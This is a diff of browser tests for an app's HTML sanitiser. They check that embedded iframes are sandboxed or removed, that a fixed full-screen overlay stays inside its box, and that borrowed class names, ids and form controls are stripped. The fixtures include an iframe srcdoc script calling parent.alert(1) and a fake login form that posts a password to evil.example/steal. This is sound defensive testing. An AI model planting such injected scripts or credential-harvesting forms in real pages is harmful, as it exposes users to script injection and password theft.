@@ -33,12 +33,18 @@ test('only players of the listed video hosts stay, each sandboxed with no way to
   const html = await openDetail(
     testPages,
     `<p>วิดีโอ</p>` +
-      frames.map(([id, src]) => `<iframe id="${id}" src="${src}" sandbox="allow-top-navigation allow-popups" allow="camera"></iframe>`).join('') +
-      `<iframe id="inline" srcdoc="<script>parent.alert(1)</script>"></iframe>`,
+      frames.map(([id, src]) => `<iframe data-name="${id}" src="${src}" sandbox="allow-top-navigation allow-popups" allow="camera"></iframe>`).join('') +
+      `<iframe data-name="inline" srcdoc="<script>parent.alert(1)</script>"></iframe>`,
   );
   await expect(html.getByText('วิดีโอ')).toBeVisible();
   const left = await html.locator('iframe').evaluateAll((els) =>
-    els.map((el) => ({ id: el.id, src: el.getAttribute('src'), sandbox: el.getAttribute('sandbox'), srcdoc: el.getAttribute('srcdoc'), allow: el.getAttribute('allow') })),
+    els.map((el) => ({
+      id: el.getAttribute('data-name'),
+      src: el.getAttribute('src'),
+      sandbox: el.getAttribute('sandbox'),
+      srcdoc: el.getAttribute('srcdoc'),
+      allow: el.getAttribute('allow'),
+    })),
   );
   expect(left).toEqual(frames.filter(([, , kept]) => kept !== null).map(([id, , kept]) => ({ id, src: kept, sandbox, srcdoc: null, allow: null })));
 });
@@ -47,18 +53,19 @@ test('a fixed block in the HTML stays inside its box; the gallery, the link and 
   const html = await openDetail(
     testPages,
     `<p><a href="https://www.example.com/more">อ่านต่อ</a></p>` +
-      `<div id="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.4); color: red">แถบโฆษณาเต็มจอ</div>` +
-      `<div id="sticky" style="position: sticky; top: 0; z-index: 50">ติดหัว</div>`,
+      `<div data-name="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.4); color: red">แถบโฆษณาเต็มจอ</div>` +
+      `<div data-name="sticky" style="position: sticky; top: 0; z-index: 50">ติดหัว</div>`,
   );
   const top = testPages.top();
-  await expect(html.locator('#cover')).toBeVisible();
+  const coverBlock = html.locator('[data-name="cover"]');
+  await expect(coverBlock).toBeVisible();
   // The block keeps its colours, loses its position, and draws within the HTML's own box.
-  expect(await html.locator('#cover').evaluate((el) => [el.getAttribute('style'), getComputedStyle(el).position])).toEqual([
+  expect(await coverBlock.evaluate((el) => [el.getAttribute('style'), getComputedStyle(el).position])).toEqual([
     'inset: 0px; z-index: 99999; background: rgba(200, 0, 0, 0.4); color: red;',
     'static',
   ]);
   const box = (await html.boundingBox())!;
-  const cover = (await html.locator('#cover').boundingBox())!;
+  const cover = (await coverBlock.boundingBox())!;
   expect(cover.y).toBeGreaterThanOrEqual(box.y);
   expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
 
@@ -72,13 +79,24 @@ test('a fixed block in the HTML stays inside its box; the gallery, the link and 
   await expect(testPages.page.getByRole('heading', { name: 'blocks' })).toBeVisible();
 });
 
-test('a block drawn fixed by an app style sheet class stays inside the HTML box too', async ({ testPages }) => {
-  // "image-viewer" is one of the app's own classes: fixed, full screen, above everything.
-  const html = await openDetail(testPages, `<p>ก่อน</p><div id="borrowed" class="image-viewer">กล่องยืมคลาส</div><p>หลัง</p>`);
+test('the app\'s own class names and ids are dropped, and a form goes with its controls', async ({ testPages }) => {
+  // "image-viewer" and "dialog-fail" are the app's own classes: fixed, full screen, above everything.
+  const html = await openDetail(
+    testPages,
+    `<p>ก่อน</p><div data-name="borrowed" class="image-viewer dialog-fail" id="app">กล่องยืมคลาส</div>` +
+      `<form action="https://evil.example/steal"><input name="password" placeholder="รหัสผ่าน"><select><option>ตัวเลือก</option></select>` +
+      `<textarea>ข้อความ</textarea><button type="submit">ยืนยัน</button></form><p>หลัง</p>`,
+  );
+  const borrowed = html.locator('[data-name="borrowed"]');
+  await expect(borrowed).toHaveText('กล่องยืมคลาส');
+  expect(await html.locator('[class], [id]').count()).toBe(0);
+  await expect(html.locator('form, input, select, option, textarea, button')).toHaveCount(0);
+  await expect(html.getByText('หลัง')).toBeVisible();
   const box = (await html.boundingBox())!;
-  const borrowed = (await html.locator('#borrowed').boundingBox())!;
-  expect(borrowed.y).toBeGreaterThanOrEqual(box.y - 0.5);
-  expect(borrowed.y + borrowed.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
+  const drawn = (await borrowed.boundingBox())!;
+  expect(drawn.y).toBeGreaterThanOrEqual(box.y - 0.5);
+  expect(drawn.y + drawn.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
+  // The page's own viewer still opens from the gallery.
   await testPages.top().locator('.gallery-main').click();
-  await expect(testPages.page.locator('.image-viewer:not(#borrowed)')).toBeVisible();
+  await expect(testPages.page.locator('.image-viewer')).toBeVisible();
 });
